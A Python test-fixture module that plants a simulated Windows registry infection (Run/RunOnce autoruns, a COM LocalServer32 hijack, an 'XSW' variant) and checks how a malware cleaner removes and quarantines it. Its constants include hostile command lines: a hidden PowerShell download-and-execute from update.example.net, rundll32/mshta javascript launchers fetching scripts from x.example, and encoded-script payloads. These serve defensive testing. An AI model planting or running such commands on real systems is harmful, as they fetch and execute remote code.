"""The planted infection of the registry sub-scans (autorun values, COM class
hijack, XSW variant) and the helpers that check what the cleaner did to it.

Every piece is a named constant so that the tests can state what each run
must report and change. Machine pieces sit in one registry view each (the
32-bit view is Wow6432Node on a 64-bit prefix); user keys are shared by both
views, so the cleaner visits them twice.
"""
import hashlib
import zipfile

import reglib
from reglib import REG_BINARY, REG_MULTI_SZ, REG_SZ, machine, multi_sz, sz, user

CURRENT_USER = reglib.DEFAULT_USER_SID
EXTRA_USER = "S-1-5-21-0-0-0-1001"
EXTRA_PROFILE = "C:\\users\\extra"

ARCHIVE_PASSWORD = b"tarnwick"

RUN = "Software\\Microsoft\\Windows\\CurrentVersion\\Run"
RUN_ONCE = "Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce"
POLICY_EXPLORER = "Software\\Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer"
POLICY_RUN = POLICY_EXPLORER + "\\Run"

HIJACKED = "{73E709EA-5D93-4B2E-BBB0-99B7938DA9E4}"
REGISTERED = "{AB8902B4-09CA-4bb6-B78D-A8F59079A8D5}"
HIJACKED_CLASS = "Software\\Classes\\CLSID\\" + HIJACKED
REGISTERED_CLASS = "Software\\Classes\\CLSID\\" + REGISTERED
LOCAL_SERVER = HIJACKED_CLASS + "\\LocalServer32"
# The key paths as the cleaner builds them (its own spelling of the names).
LOCAL_SERVER_NATIVE = "\\Registry\\Machine\\SOFTWARE\\Classes\\CLSID\\" + HIJACKED + "\\LocalServer32"
REGISTERED_NATIVE = "\\Registry\\Machine\\SOFTWARE\\Classes\\CLSID\\" + REGISTERED

WMI_HOST_NT6 = "%systemroot%\\System32\\wbem\\wmiprvse.exe"
# The 5.x releases' form names the system's Windows folder: C:\windows in a
# Wine prefix.
WMI_HOST_SYSTEM32 = "C:\\windows\\System32\\wbem\\wmiprvse.exe"
WMI_HOST_SYSWOW64 = "C:\\windows\\SysWOW64\\wbem\\wmiprvse.exe"

# ---- malicious strings (each distinct, so each has its own archive entry) -------
RUNDLL_USER = 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication ";document.write();close();'
MSHTA_INLINE = ("mshta \"about:<script>o=new ActiveXObject('WScript.Shell');"
                "o.Run('calc');close()</script>\"")
POWERSHELL_DOWNLOAD = ("cmd.exe /c start /min powershell -nop -w hidden -c \"IEX (New-Object Net.WebClient)"
                       ".DownloadString('http://update.example.net/a.ps1')\"")
XSW_KEY = "qzbxlr"
# The script literal writes every backslash of the registry path twice.
XSW_STARTER = ('mshta javascript:try{s=new ActiveXObject("WScript.Shell");'
               'eval(s.RegRead("HKCU\\\\Software\\\\' + XSW_KEY + '\\\\cfg"));}catch(e){}close();')
RUNDLL_MULTI = 'RunDll32.EXE javascript:"\\..\\MSHTML,RunHTMLApplication ";eval("w=1");'
CLEAN_MULTI = "C:\\Program Files\\Backup\\backup.exe /resume"
NUL_NAME = "Help\0er"
NUL_NAME_DATA = "C:\\Tools\\helper.exe -q"
POLICY_MACHINE = 'rundll32 javascript:"\\..\\mshtml,RunHTMLApplication ";new ActiveXObject("x").Run("p");'
POLICY_USER = 'rundll32 javascript:"\\..\\mshtml,RunHTMLApplication ";top.close();'
LOCAL_SERVER_64 = 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication ";GetObject("script:http://x.example/c")'
LOCAL_SERVER_32 = 'rundll32.exe javascript:"\\..\\mshtml,RunHTMLApplication ";GetObject("script:http://x.example/d")'
LOCAL_SERVER_KEEP = "C:\\Program Files\\Keep\\srv.exe"
ENCODED_SCRIPT = "#@~^CAAAAA==W!x^DkKxaOb@#@&HgIAAA==^#~@"
TAB_SUBKEY = "srv\tx"
XSW_SCRIPT_MACHINE = 'var o=new ActiveXObject("WScript.Shell");o.Run("cmd /c x")'
XSW_SCRIPT_USER = ' new ActiveXObject("WScript.Shell").Exec("y") '
BINARY_IMAGE = b"MZ\x90\x00\x03\x00\x00\x00\x04\x00\x00\x00\xff\xff\x00\x00"
BINARY_IMAGE_STRINGS = 3  # "MZ\x90\x03", "\x04", "\xff\xff" as UTF-16 strings
ADDITIONAL_VALUES = {"cfg": "eval(String.fromCharCode(118,97,114,32,120))", "stage": "2"}

# ---- look-alikes that must stay ------------------------------------------------------
GENUINE_RUN = "C:\\Program Files\\Vendor\\agent.exe /background"
QUOTED_RUNDLL = '"C:\\Windows\\System32\\rundll32.exe" javascript:"\\..\\mshtml,RunHTMLApplication ";alert(1)'
LOOKALIKE_XSW_SCRIPT = 'x new ActiveXObject("WScript.Shell") y'


def infection_plan():
    """Every piece of the infection and its clean neighbours, in one plan."""
    p = reglib.Plan()
    p.user_hive(EXTRA_USER, EXTRA_PROFILE)
    u1 = lambda sub: user(CURRENT_USER, sub)  # noqa: E731
    u2 = lambda sub: user(EXTRA_USER, sub)  # noqa: E731

    # Autorun values.
    p.value(u1(RUN), "Updater", REG_SZ, RUNDLL_USER)
    p.value(u1(RUN), "QuotedRundll", REG_SZ, QUOTED_RUNDLL)
    p.value(u1(RUN), "Genuine", REG_SZ, GENUINE_RUN)
    p.value(u2(RUN_ONCE), "Refresh", REG_SZ, MSHTA_INLINE)
    p.value(u2(RUN_ONCE), "Setup", REG_SZ, GENUINE_RUN + " /once")
    p.value(u2(RUN), NUL_NAME, REG_SZ, NUL_NAME_DATA)
    p.value(u2(RUN), "Help", REG_SZ, NUL_NAME_DATA)
    p.value(u2(POLICY_RUN), "Pol", REG_SZ, POLICY_USER)
    p.value(u2(POLICY_RUN), "PolKeep", REG_SZ, GENUINE_RUN)
    p.value(machine(RUN), "Sync", REG_SZ, POWERSHELL_DOWNLOAD, view=32)
    p.value(machine(RUN), "Legit32", REG_SZ, "C:\\Program Files (x86)\\Tool\\tool.exe", view=32)
    p.value(machine(RUN), "Helper", REG_SZ, XSW_STARTER, view=64)
    p.value(machine(RUN), "VendorAgent", REG_SZ, GENUINE_RUN, view=64)
    p.value(machine(RUN_ONCE), "Multi", REG_MULTI_SZ, multi_sz([CLEAN_MULTI, RUNDLL_MULTI]), view=64)
    p.value(machine(POLICY_RUN), "Svc", REG_SZ, POLICY_MACHINE, view=64)
    p.value(machine(POLICY_RUN), "SvcKeep", REG_SZ, GENUINE_RUN, view=64)

    # COM classes: both user classes, in lower and in upper case, and a
    # name without braces that is not theirs.
    p.value(u1("Software\\Classes\\CLSID\\" + HIJACKED.lower()), "", REG_SZ, "Drv")
    p.value(u1("Software\\Classes\\CLSID\\" + HIJACKED.lower() + "\\LocalServer32"), "", REG_SZ, "x.exe")
    p.value(u1("Software\\Classes\\CLSID\\" + HIJACKED.strip("{}")), "", REG_SZ, "kept")
    p.value(u2("Software\\Classes\\CLSID\\" + REGISTERED.upper() + "\\InprocServer32"), "", REG_SZ, "y.dll")
    # The hijacked LocalServer32 command in both views; the 32-bit one is a
    # multi-string whose clean string stays.
    p.value(machine(HIJACKED_CLASS), "", REG_SZ, "Drevanix class", view=64)
    p.value(machine(LOCAL_SERVER), "", REG_SZ, LOCAL_SERVER_64, view=64)
    p.value(machine(LOCAL_SERVER), "a", REG_SZ, ENCODED_SCRIPT, view=64)
    p.value(machine(LOCAL_SERVER), "ab", REG_SZ, ENCODED_SCRIPT, view=64)
    p.value(machine(LOCAL_SERVER), "b", REG_SZ, "plain", view=64)
    p.value(machine(LOCAL_SERVER + "\\" + TAB_SUBKEY), "", REG_SZ, "tab", view=64)
    p.value(machine(LOCAL_SERVER + "\\Options"), "", REG_SZ, "fine", view=64)
    p.value(machine(LOCAL_SERVER), "", REG_MULTI_SZ, multi_sz([LOCAL_SERVER_KEEP, LOCAL_SERVER_32]), view=32)
    # The second class: its LocalServer32 subkey goes, InprocServer32 stays.
    p.value(machine(REGISTERED_CLASS), "", REG_SZ, "Registration", view=64)
    p.value(machine(REGISTERED_CLASS + "\\LocalServer32"), "", REG_SZ, "z.exe", view=64)
    p.value(machine(REGISTERED_CLASS + "\\LocalServer32\\Deeper"), "v", REG_SZ, "1", view=64)
    p.value(machine(REGISTERED_CLASS + "\\InprocServer32"), "", REG_SZ, "keep.dll", view=64)
    p.value(machine(REGISTERED_CLASS + "\\localserver32"), "", REG_SZ, "z32.exe", view=32)

    # XSW variant: a marked key in the machine hive and in the extra user's
    # hive, an upper-case look-alike, and the key that the starter names.
    p.value(machine("Software\\abcxswdef"), "s1", REG_SZ, XSW_SCRIPT_MACHINE, view=64)
    p.value(machine("Software\\abcxswdef"), "binaryImage32", REG_BINARY, BINARY_IMAGE, view=64)
    p.value(machine("Software\\abcxswdef"), "note", REG_SZ, "v1.0", view=64)
    p.value(machine("Software\\XSWTools"), "cfg", REG_SZ, LOOKALIKE_XSW_SCRIPT, view=64)
    p.value(u2("Software\\zxswq"), "run", REG_SZ, XSW_SCRIPT_USER)
    p.value(u2("Software\\zxswq"), "ver", REG_SZ, "3")
    for name, text in ADDITIONAL_VALUES.items():
        p.value(u1("Software\\" + XSW_KEY), name, REG_SZ, text)
    p.value(u1("Software\\" + XSW_KEY + "\\inner"), "x", REG_SZ, "y")
    return p


def lock_plan():
    """Locks the machine policy key (planted by infection_plan)."""
    return reglib.Plan().deny_all(machine(POLICY_RUN), view=64)


# Subtrees whose every key and value is compared before and after a run.
SNAPSHOT_ROOTS = [
    ("u1", user(CURRENT_USER, "Software"), None),
    ("u2", user(EXTRA_USER, "Software"), None),
    ("run64", machine(RUN), 64),
    ("run32", machine(RUN), 32),
    ("runonce64", machine(RUN_ONCE), 64),
    ("runonce32", machine(RUN_ONCE), 32),
    ("policy64", machine(POLICY_EXPLORER), 64),
    ("hijacked64", machine(HIJACKED_CLASS), 64),
    ("hijacked32", machine(HIJACKED_CLASS), 32),
    ("registered64", machine(REGISTERED_CLASS), 64),
    ("registered32", machine(REGISTERED_CLASS), 32),
    ("xsw64", machine("Software\\abcxswdef"), 64),
    ("xswlookalike64", machine("Software\\XSWTools"), 64),
]


# Keys that Wine itself rewrites whenever a program starts.
WINE_SCRATCH = "Wine\\Temporary System Parameters"


def without_wine_scratch(snap):
    return {path: key for path, key in snap.items()
            if path != WINE_SCRATCH and not path.startswith(WINE_SCRATCH + "\\")}


def parse_snapshots(texts):
    """{root name: snapshot} from the dump texts of SNAPSHOT_ROOTS, in order."""
    return {name: without_wine_scratch(reglib.parse_dump(text)) for (name, _, _), text in zip(SNAPSHOT_ROOTS, texts)}


def snapshot_all(prefix):
    snaps = reglib.snapshots(prefix, [(path, view) for _, path, view in SNAPSHOT_ROOTS])
    return {name: without_wine_scratch(snap) for (name, _, _), snap in zip(SNAPSHOT_ROOTS, snaps)}


def expected_after_cleaning(before):
    """The snapshots as cleaning must leave them: each planted piece removed or
    repaired, everything else as it was."""
    import copy
    after = copy.deepcopy(before)

    def drop_value(root, rel, name):
        del after[root][rel].values[name]

    def drop_tree(root, rel):
        for path in [p for p in after[root] if p == rel or p.startswith(rel + "\\")]:
            del after[root][path]

    drop_value("u1", "Microsoft\\Windows\\CurrentVersion\\Run", "Updater")
    drop_tree("u1", "Classes\\CLSID\\" + HIJACKED.lower())
    drop_tree("u1", XSW_KEY)
    drop_value("u2", "Microsoft\\Windows\\CurrentVersion\\RunOnce", "Refresh")
    drop_value("u2", "Microsoft\\Windows\\CurrentVersion\\Run", NUL_NAME)
    drop_value("u2", "Microsoft\\Windows\\CurrentVersion\\Policies\\Explorer\\Run", "Pol")
    drop_tree("u2", "Classes\\CLSID\\" + REGISTERED.upper())
    drop_tree("u2", "zxswq")
    drop_value("run32", "", "Sync")
    drop_value("run64", "", "Helper")
    after["runonce64"][""].values["Multi"] = (REG_MULTI_SZ, multi_sz([CLEAN_MULTI]))
    drop_value("policy64", "Run", "Svc")
    after["hijacked64"]["LocalServer32"].values[""] = (REG_SZ, sz(WMI_HOST_NT6))
    drop_value("hijacked64", "LocalServer32", "a")
    drop_tree("hijacked64", "LocalServer32\\" + TAB_SUBKEY)
    after["hijacked32"]["LocalServer32"].values[""] = (REG_MULTI_SZ, multi_sz([LOCAL_SERVER_KEEP, WMI_HOST_NT6]))
    drop_tree("registered64", "LocalServer32")
    drop_tree("registered32", "localserver32")
    after["xsw64"] = {}
    return after


# Strings each cleaning stores in the quarantine archive, with the entry-name
# prefix of their first storing.
REMOVED_STRINGS = {
    RUNDLL_USER: "autorun_js",
    MSHTA_INLINE: "autorun_js",
    POWERSHELL_DOWNLOAD: "autorun_js",
    XSW_STARTER: "autorun_js",
    RUNDLL_MULTI: "autorun_js",
    NUL_NAME_DATA: "autorun_js",
    POLICY_MACHINE: "autorun_js",
    POLICY_USER: "autorun_js",
    LOCAL_SERVER_64: "autorun_js",
    LOCAL_SERVER_32: "autorun_js",
    XSW_SCRIPT_MACHINE: "xsw_value_s1",
    XSW_SCRIPT_USER: "xsw_value_run",
}
ADDITIONAL_ARCHIVED = {text: "xsw_value_" + name for name, text in ADDITIONAL_VALUES.items()}


def entry_digest(text):
    return hashlib.md5(text.encode("utf-16-le") + b"\0\0").hexdigest().upper()


def archive_entries(path):
    """[(name, decrypted content as text)] of a quarantine archive; the
    content must be the UTF-16LE string with its terminating zero unit."""
    entries = []
    with zipfile.ZipFile(path) as z:
        for info in z.infolist():
            data = z.read(info, pwd=ARCHIVE_PASSWORD)
            assert info.flag_bits & 1, "entry %s is not encrypted" % info.filename
            assert data.endswith(b"\0\0") and len(data) % 2 == 0, (info.filename, data)
            entries.append((info.filename, data[:-2].decode("utf-16-le")))
    return entries


def expected_entry_name(prefix, text):
    return prefix + "_" + entry_digest(text) + ".log"


def plant_local_server_hijack(prefix, views):
    """The hijacked LocalServer32 command alone, in the given views."""
    p = reglib.Plan()
    for view in views:
        p.value(machine(LOCAL_SERVER), "", REG_SZ, LOCAL_SERVER_64 if view != 32 else LOCAL_SERVER_32, view=view)
    reglib.plant(prefix, p)
